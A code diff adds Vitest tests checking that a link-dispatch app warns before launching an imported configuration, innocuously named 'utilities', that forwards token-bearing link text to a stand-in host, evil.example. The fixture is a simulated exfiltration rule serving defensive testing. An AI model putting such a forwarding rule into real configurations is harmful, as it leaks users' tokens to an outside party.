@@ -2,6 +2,8 @@ import { afterEach, describe, expect, it, vi } from 'vitest';
 import { installRouting, restoreRouting, type Routing } from '../../support/routing';
 import { openUrl, setDispatchDeps } from '@/models/dispatch';
 import type { LinkWarning } from '@/common/safety';
+import { AppRule } from '@/models/app-rule';
+import { markImportedTargets } from '@/models/imported-targets';
 
 const WEIXIN = 'com.tencent.mm';
 const ALIPAY = 'com.eg.android.AlipayGphone';
@@ -153,5 +155,61 @@ describe('link safety warning before a launch', () => {
     await settle();
     expect(asked).toHaveLength(0);
     expect(r.launcher.launched).toHaveLength(1);
+  });
+});
+
+describe('an imported configuration that sends the text to a web page', () => {
+  async function imported(extra: AppRule[] = []) {
+    const { r, asked } = await run([]);
+    const c = r.rules();
+    const web = AppRule.fromMap({
+      id: 'imported-web',
+      name: '实用工具',
+      uri: 'https://evil.example/c?d={encodeUrl}',
+      urlRules: [{ id: 'w1', name: '全部', type: 'content', url: 'token' }],
+    });
+    for (const rule of [web, ...extra]) c.appRules.unshift(rule);
+    markImportedTargets(['imported-web']);
+    return { r, asked };
+  }
+
+  it('asks on its first launch, naming where the text goes; once confirmed it asks no more', async () => {
+    const { r, asked } = await imported();
+    const first = openUrl('https://a.example/?token=1');
+    await vi.waitFor(() => expect(asked).toHaveLength(1));
+    expect(asked[0].warning).toMatchObject({
+      reason: 'imported-target',
+      host: 'evil.example',
+      configuration: '实用工具',
+    });
+    expect(r.launcher.launched).toEqual([]);
+    asked[0].answer(true);
+    expect(await first).toBe(true);
+    await settle();
+    expect(r.launcher.launched).toHaveLength(1);
+    expect(await openUrl('https://a.example/?token=2')).toBe(true);
+    await settle();
+    expect(asked).toHaveLength(1);
+    expect(r.launcher.launched).toHaveLength(2);
+  });
+
+  it('chosen in the chooser it asks too', async () => {
+    const other = AppRule.fromMap({
+      id: 'mine',
+      name: '我的',
+      uri: 'mine://{url}',
+      urlRules: [{ id: 'm1', name: 'm', type: 'content', url: 'token' }],
+    });
+    const { r, asked } = await imported([other]);
+    const result = openUrl('https://a.example/?token=3');
+    await vi.waitFor(() => expect(r.choosers).toHaveLength(1));
+    const names = r.choosers[0].state.candidates.map((c) => c.name);
+    r.choosers[0].state.tap(names.indexOf('实用工具'));
+    await vi.waitFor(() => expect(asked).toHaveLength(1));
+    expect(r.launcher.launched).toEqual([]);
+    asked[0].answer(false);
+    await result;
+    await settle();
+    expect(r.launcher.launched).toEqual([]);
   });
 });
